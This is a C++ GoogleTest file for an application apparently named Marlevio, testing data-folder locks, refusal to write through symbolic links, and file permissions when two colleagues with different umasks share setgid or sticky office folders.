    EXPECT_NO_THROW(TDataFolderLock lock(ContactFileName, TDataFolderLock::TAccess::Write));
    // Waiting for itself would take the whole wait of every attempt; a bound, not a target.
    EXPECT_LT(took.elapsed(), 2 * TDataFolderLock::Attempts * TDataFolderLock::RetryMs);
  }
  EXPECT_NO_THROW(StoreTerm(Term(QStringLiteral("000002"))));
  SetDataFolder(B);
  EXPECT_EQ(ReadTerms().size(), 2);
}

// A contact log that is a link into another data folder would be written there without
// that folder's lock (only the fixed names are locked where they live). A contact log is
// never opened through a link: neither a save nor a redo record left for it writes the
// other folder's log.
TEST_F(LinkedFolders, AContactLogThatIsALinkIntoAnotherDataFolderIsNeverWrittenThroughIt)
{
  QDir(B).removeRecursively();
  FillSharedDataFolder(B);
  const QString theirs = B + "000001.met";
  const QByteArray before = FileBytes(theirs);
  SetDataFolder(A);
  ASSERT_TRUE(QFile::link(theirs, DataDir + "000001.met"));
  // What an earlier version left: a redo record for the log, written through the link.
  WriteBytes(DataDir + "Marlevio.redo", SharedAppendingRecord(QStringLiteral("000001.met"), theirs, QByteArray(221, 'n')));
  SetDataFolder(B);
  TRecordChild other({"hold", "0"});
  ASSERT_TRUE(other.WaitFor("LOCKED")) << other.Output().constData();
  SetDataFolder(A);
  { TDataFolderLock lock(TermFileName); }
  EXPECT_TRUE(UnfinishedChangeNotice(TermFileName).contains("Verknüpfung"))
      << UnfinishedChangeNotice(TermFileName).toStdString();
  QFile::remove(DataDir + "Marlevio.redo");
  { TDataFolderLock lock(TermFileName); }
  CurrentMeet = TMeetData();
  CurrentMeet.Date = QStringLiteral("15.03.2016");
  CurrentMeet.Time = QStringLiteral("11:00");
  try {
    SaveMeet(QStringLiteral("000001"));
    ADD_FAILURE() << "saved through the link";
  } catch (const Exception& e) {
    EXPECT_TRUE(e.Message().contains("nie über eine Verknüpfung")) << e.Message().toStdString();
  }
  EXPECT_EQ(FileBytes(theirs), before);
}

// Chimewell's look before each read: a linked appointment file whose folder another data
// folder's program holds keeps the read waiting just as the own folder's lock would, so
// the look says the file is busy and the tick is skipped without waiting.
TEST_F(LinkedFolders, TheLookBeforeAReadSeesTheLinkedFilesFolderHeld)
{
  StoreTerm(Term(QStringLiteral("000001")));
  QDir(S).removeRecursively();
  FillSharedDataFolder(S);
  SetDataFolder(A);
  ASSERT_TRUE(QFile::remove(TermFileName));
  ASSERT_TRUE(QFile::link(S + "Marlevio.ter", TermFileName));
  EXPECT_EQ(TDataFolderLock::TryLockNow(TermFileName).State, TDataFolderLock::TTry::TState::Free);
  SetDataFolder(S);
  TRecordChild other({"hold", "0"});
  ASSERT_TRUE(other.WaitFor("LOCKED")) << other.Output().constData();
  SetDataFolder(A);
  EXPECT_EQ(TDataFolderLock::TryLockNow(TermFileName).State, TDataFolderLock::TTry::TState::Busy);
  EXPECT_TRUE(IsFileUnavailable(TermFileName));
}

namespace {

// A colleague of an office whose data folder is the office group's (2770 of that group): a
// user of their own, not root (root writes any file), whose supplementary group is the
// office's, with the umask of their session.
struct TColleague {
  uid_t Uid = 0;
  gid_t Gid = 0;
  gid_t Office = 0;
  mode_t Umask = 022;
  std::function<void()> Become() const
  {
    return [uid = Uid, gid = Gid, office = Office, mask = Umask] {
      if (::setgroups(1, &office) != 0 || ::setgid(gid) != 0 || ::setuid(uid) != 0)
        ::_exit(126);
      ::umask(mask);
    };
  }
};

// Runs plant as who in a forked child, as SharedFolderAsUser does for the second user.
bool AsColleague(const TColleague& who, const std::function<bool()>& plant)
{
  const pid_t pid = ::fork();
  if (pid == 0) {
    who.Become()();
    ::_exit(plant() ? 0 : 1);
  }
  int status = 0;
  return pid > 0 && ::waitpid(pid, &status, 0) == pid && WIFEXITED(status) && WEXITSTATUS(status) == 0;
}

// A user number and a group number the system knows nobody by, from 61000 on.
uid_t OfficeFreeUid()
{
  uid_t uid = 61000;
  while (::getpwuid(uid))
    ++uid;
  return uid;
}

gid_t OfficeFreeGid()
{
  gid_t gid = 61000;
  while (::getgrgid(gid))
    ++gid;
  return gid;
}

class OfficeFolder : public SharedFolder {
protected:
  void SetUp() override
  {
    SharedFolder::SetUp();
    if (IsSkipped())
      return;
    const gid_t office = OfficeFreeGid();
    // "nobody", whom the system names, and a user it knows only by number.
    Anna = {User.Uid, User.Gid, office, 022};
    Ben = {OfficeFreeUid(), User.Gid, office, 022};
    TRecordChild probe({}, QStringLiteral(RECORD_CHILD), Ben.Become());
    if (!probe.WaitFor("USAGE"))
      GTEST_SKIP() << TwoUserTestReason("user " + std::to_string(Ben.Uid) + " cannot start " RECORD_CHILD " here: " +
                                        probe.Output().toStdString());
  }

  // The office's folder, empty: the group's, setgid, no sticky bit; or one everyone may
  // write (sticky).
  QString OfficeDir(mode_t mode) const
  {
    const QString dir = Scratch.Path() + QStringLiteral("Buero/");
    QDir(dir).removeRecursively();
    EXPECT_TRUE(QDir().mkpath(dir));
    EXPECT_EQ(::chown(QFile::encodeName(dir).constData(), 0, Anna.Office), 0);
    EXPECT_EQ(::chmod(QFile::encodeName(dir).constData(), mode), 0);
    return dir;
  }

  // Runs one operation of the child as who on folder: empty when it was done, else what the
  // child said.
  static QString Run(const TColleague& who, const QString& folder, const QString& op, const QString& arg)
  {
    SetDataFolder(folder);
    TRecordChild child({op, arg}, QStringLiteral(RECORD_CHILD), who.Become());
    return child.WaitFor("DONE") ? QString() : QString::fromUtf8(child.Output());
  }
  // The notice the start of who shows for folder.
  static QString NoticeOf(const TColleague& who, const QString& folder)
  {
    SetDataFolder(folder);
    TRecordChild child({"notice", ""}, QStringLiteral(RECORD_CHILD), who.Become());
    if (!child.WaitFor("NOTICE"))
      return QStringLiteral("(no notice: %1)").arg(QString::fromUtf8(child.Output()));
    return QString::fromUtf8(child.Output().mid(child.Output().indexOf("NOTICE ") + 7)).trimmed();
  }

  TColleague Anna, Ben;
};

struct TOfficeSave {
  const char* op;
  QString arg;
};

// Every kind of save two colleagues make in round n (1, 2, ...): new records and contact-log
// entries, and edits of those the other one made, notes and groups.
QList<TOfficeSave> OfficeSaves(int n)
{
  const QString id = QStringLiteral("%1").arg(n, 6, 10, QLatin1Char('0'));
  QList<TOfficeSave> saves{{"save-term-record", id},
                           {"save-contact", id},
                           {"save-task", id},
                           {"add-meet", QStringLiteral("000001@10:%1").arg(n, 2, 10, QLatin1Char('0'))},
                           {"add-note", QStringLiteral("Notiz %1").arg(n)},
                           {"add-group", QStringLiteral("Gruppe %1").arg(n)}};
  if (n > 1)
    saves << TOfficeSave{"save-term-record", QStringLiteral("000001")}
          << TOfficeSave{"save-contact", QStringLiteral("000001")} << TOfficeSave{"save-task", QStringLiteral("000001")};
  return saves;
}

} // namespace

// Two colleagues take turns in the office's folder, each with their own umask, in both
// orders: every save of either one succeeds (the first in-place save of one on umask 022
// made the redo record, and every file, the other's to read only), and what each one's
// program made there the office's group may read and write, while other users get no more
// than the umask gave them.
TEST_F(OfficeFolder, TwoColleaguesOfOneGroupSaveEverythingWhateverTheirUmask)
{
  const struct {
    const char* what;
    mode_t first, second;
  } rows[] = {
      {"both on 002", 002, 002}, {"002, then 022", 002, 022}, {"022, then 002", 022, 002},
      {"both on 022", 022, 022}, {"077, then 022", 077, 022},
  };
  for (const auto& row : rows) {
    SCOPED_TRACE(row.what);
    const QString dir = OfficeDir(02770);
    Anna.Umask = row.first;
    Ben.Umask = row.second;
    ASSERT_EQ(Run(Anna, dir, "start", ""), QString());
    for (int n = 1; n <= 4; ++n) {
      const TColleague& who = n % 2 ? Anna : Ben;
      for (const TOfficeSave& save : OfficeSaves(n)) {
        SCOPED_TRACE(
            QStringLiteral("round %1: %2 %3").arg(n).arg(QString::fromLatin1(save.op), save.arg).toStdString());
        EXPECT_EQ(Run(who, dir, QString::fromLatin1(save.op), save.arg), QString());
      }
    }
    SetDataFolder(dir);
    EXPECT_EQ(ReadTerms().size(), 4);
    EXPECT_EQ(MeetListRows(QStringLiteral("000001")).size(), 4);
    for (const QFileInfo& info : QDir(dir).entryInfoList(QDir::Files | QDir::Hidden)) {
      struct stat st {};
      ASSERT_EQ(::lstat(QFile::encodeName(info.filePath()).constData(), &st), 0);
      SCOPED_TRACE(info.fileName().toStdString() + " mode " + QByteArray::number(st.st_mode & 07777, 8).toStdString());
      EXPECT_EQ(st.st_mode & 0660, mode_t(0660));
      if (info.fileName() != QLatin1String("Marlevio.lck")) {
        EXPECT_EQ(st.st_mode & 0007 & ~(0777 & ~(st.st_uid == Anna.Uid ? row.first : row.second)), mode_t(0));
      }
    }
  }
}

// A cleared redo record of a colleague's that this user may not write (left by a program
// that made it on umask 022): where this user may remove it, their save replaces it by one
// of their own; in a folder everyone may write (sticky), where only its owner may remove
// it, the save refuses, naming the owner and who may remove it, and never tells this user
// to remove it.
TEST_F(OfficeFolder, AClearedRedoRecordOfAColleaguesIsReplacedWhereTheUserMayRemoveIt)
{
  const struct {
    const char* what;
    mode_t folder;
    bool saves;
  } rows[] = {
      {"the group's folder", 02770, true},
      {"a folder everyone may write", 01777, false},
  };
  for (const auto& row : rows) {
    SCOPED_TRACE(row.what);
    const QString dir = OfficeDir(row.folder);
    // Data files everyone here may write, as a folder everyone shares needs them.
    Anna.Umask = 0;
    ASSERT_EQ(Run(Anna, dir, "start", ""), QString());
    ASSERT_EQ(Run(Anna, dir, "save-term-record", "000001"), QString());
    const QByteArray redo = QFile::encodeName(dir + "Marlevio.redo");
    ASSERT_EQ(::chmod(redo.constData(), 0644), 0);
    ASSERT_EQ(FileBytes(dir + "Marlevio.redo").at(0), '\0');
    const QByteArray terms = FileBytes(dir + "Marlevio.ter");

    const QString said = Run(Ben, dir, "save-term-record", "000001");
    struct stat st {};
    ASSERT_EQ(::lstat(redo.constData(), &st), 0);
    if (row.saves) {
      EXPECT_EQ(said, QString());
      EXPECT_EQ(st.st_uid, Ben.Uid);
      EXPECT_EQ(FileBytes(dir + "Marlevio.redo").at(0), '\0');
      EXPECT_NE(FileBytes(dir + "Marlevio.ter"), terms);
    } else {
      EXPECT_TRUE(said.contains(QStringLiteral("Datei %1Marlevio.redo gehört dem Benutzer „nobody“. Entfernen können "
                                               "sie in diesem Ordner nur dieser Benutzer und der Systemverwalter (root).")
                                    .arg(dir)))
          << said.toStdString();
      EXPECT_FALSE(said.contains(QStringLiteral("entfernen Sie"))) << said.toStdString();
      EXPECT_EQ(st.st_uid, Anna.Uid);
      EXPECT_EQ(FileBytes(dir + "Marlevio.ter"), terms);
    }
  }
}

// A colleague's record (a redo record, a journal) in a folder everyone may write, naming a
// file of this user's that the colleague may not write, waits: the notice says so in plain
// words, names the record's owner and who may remove it, and does not tell this user to
// remove what they cannot.
TEST_F(OfficeFolder, AColleaguesRecordThatWaitsNamesItsOwnerAndWhoMayRemoveIt)
{
  const struct {
    const char* what;
    const char* record;
    const char* named;
  } rows[] = {
      {"a redo record", "Marlevio.redo", "Marlevio.ter"},
      {"a journal", "Marlevio.jnl", "Marlevio.con"},
  };
  for (const auto& row : rows) {
    SCOPED_TRACE(row.what);
    const QString dir = OfficeDir(01777);
    ASSERT_EQ(Run(Ben, dir, "start", ""), QString());
    ASSERT_EQ(Run(Ben, dir, "save-term-record", "000001"), QString());
    ASSERT_TRUE(QFile::remove(dir + "Marlevio.redo"));
    const QByteArray text = QByteArray(row.record) == "Marlevio.redo"
                                ? SharedOverwritingRecord(QStringLiteral("Marlevio.ter"), dir + "Marlevio.ter",
                                                          QByteArray(64, 'X'))
                                : QByteArray("Marlevio-Journal 3\nD Marlevio.con\nEnde\n");
    const QByteArray path = QFile::encodeName(dir + QString::fromLatin1(row.record));
    ASSERT_TRUE(SharedFolderAsUser(User, [&] { return SharedFolderPut(path, text); }));
    const auto before = SharedFolderTree(dir);

    const QString notice = NoticeOf(Ben, dir);
    EXPECT_TRUE(notice.contains(QStringLiteral("Datei %1%2 kann von Benutzern geschrieben werden, die Datei %1%3 "
                                               "nicht schreiben dürfen; was sie festhält, führt Marlevio nicht aus.")
                                    .arg(dir, QString::fromLatin1(row.record), QString::fromLatin1(row.named))))
        << notice.toStdString();
    EXPECT_TRUE(notice.contains(QStringLiteral("Datei %1%2 gehört dem Benutzer „nobody“. Entfernen können sie in "
                                               "diesem Ordner nur dieser Benutzer und der Systemverwalter (root).")
                                    .arg(dir, QString::fromLatin1(row.record))))
        << notice.toStdString();
    EXPECT_FALSE(notice.contains(QStringLiteral("entfernen Sie"))) << notice.toStdString();
    EXPECT_EQ(SharedFolderTree(dir), before);
  }
}

// A colleague's save killed once its record of the change stood (the journal of a contact's
// delete, the redo record of an appointment's edit), made on any umask: the other
// colleague's next start finishes it (the record is the group's to read), and the files it
// wrote stay the group's to write.
TEST_F(OfficeFolder, AColleaguesKilledChangeIsFinishedByTheOther)
{
  const struct {
    const char* what;
    const char* op;
    const char* step;
  } rows[] = {
      {"a contact's delete", "delete-contact", "journal-written"},
      {"an appointment's edit", "save-term-record", "in-place-redo-written"},
  };
  for (const auto& row : rows) {
    for (const mode_t mask : {mode_t(077), mode_t(022)}) {
      SCOPED_TRACE(std::string(row.what) + ", umask " + std::to_string(mask));
      const QString dir = OfficeDir(02770);
      Anna.Umask = mask;
      ASSERT_EQ(Run(Anna, dir, "start", ""), QString());
      for (const TOfficeSave& save : OfficeSaves(1))
        ASSERT_EQ(Run(Anna, dir, QString::fromLatin1(save.op), save.arg), QString());
      // The edit changes the record the first save wrote: Ben's save of it, then Anna's again.
      ASSERT_EQ(Run(Ben, dir, "save-term-record", "000001"), QString());
      {
        SetDataFolder(dir);
        TRecordChild killed({row.op, "000001", row.step}, QStringLiteral(RECORD_CHILD), Anna.Become());
        ASSERT_TRUE(killed.WaitFor("STOPPED")) << killed.Output().constData();
        killed.Kill();
      }

      EXPECT_EQ(NoticeOf(Ben, dir), QString());
      EXPECT_FALSE(QFileInfo::exists(dir + "Marlevio.jnl"));
      SetDataFolder(dir);
      if (QByteArray(row.op) == "delete-contact") {
        EXPECT_FALSE(FindContact(QStringLiteral("000001")));
        EXPECT_FALSE(QFileInfo::exists(dir + "000001.met"));
      } else {
        const std::optional<TTermData> saved = FindTerm(QStringLiteral("000001"));
        ASSERT_TRUE(saved);
        EXPECT_EQ(saved->Description, QStringLiteral("Gespeichert von %1").arg(Anna.Uid));
      }
      EXPECT_EQ(Run(Ben, dir, "save-contact", "000002"), QString());
      EXPECT_EQ(Run(Ben, dir, "save-term-record", "000001"), QString());
      EXPECT_EQ(Run(Anna, dir, "save-contact", "000003"), QString());
    }
  }
}

// A link a colleague put in the lock file's place: the refusal tells this user to remove
// it only where they may; in a folder everyone may write it names its owner instead.
TEST_F(OfficeFolder, ALockFileLinkOfAColleaguesTellsWhoMayRemoveIt)
{
  const struct {
    const char* what;
    mode_t folder;
    const char* told;
  } rows[] = {
      {"the group's folder", 02770, "Entfernen Sie die Verknüpfung."},
      {"a folder everyone may write", 01777,
       "gehört dem Benutzer „nobody“. Entfernen können sie in diesem Ordner nur dieser Benutzer und der "
       "Systemverwalter (root)."},
  };
  for (const auto& row : rows) {
    SCOPED_TRACE(row.what);
    const QString dir = OfficeDir(row.folder);
    ASSERT_EQ(Run(Ben, dir, "start", ""), QString());
    ASSERT_TRUE(QFile::remove(dir + "Marlevio.lck"));
    const QByteArray lock = QFile::encodeName(dir + "Marlevio.lck");
    ASSERT_TRUE(AsColleague(Anna, [&] { return ::symlink("/tmp", lock.constData()) == 0; }));

    const QString said = Run(Ben, dir, "save-term-record", "000001");
    EXPECT_TRUE(said.contains(QStringLiteral("Die Sperrdatei %1 ist eine Verknüpfung.").arg(dir + "Marlevio.lck")))
        << said.toStdString();
    EXPECT_TRUE(said.contains(QString::fromUtf8(row.told))) << said.toStdString();
    EXPECT_EQ(said.contains(QStringLiteral("Entfernen Sie")), row.folder == 02770) << said.toStdString();
  }
}
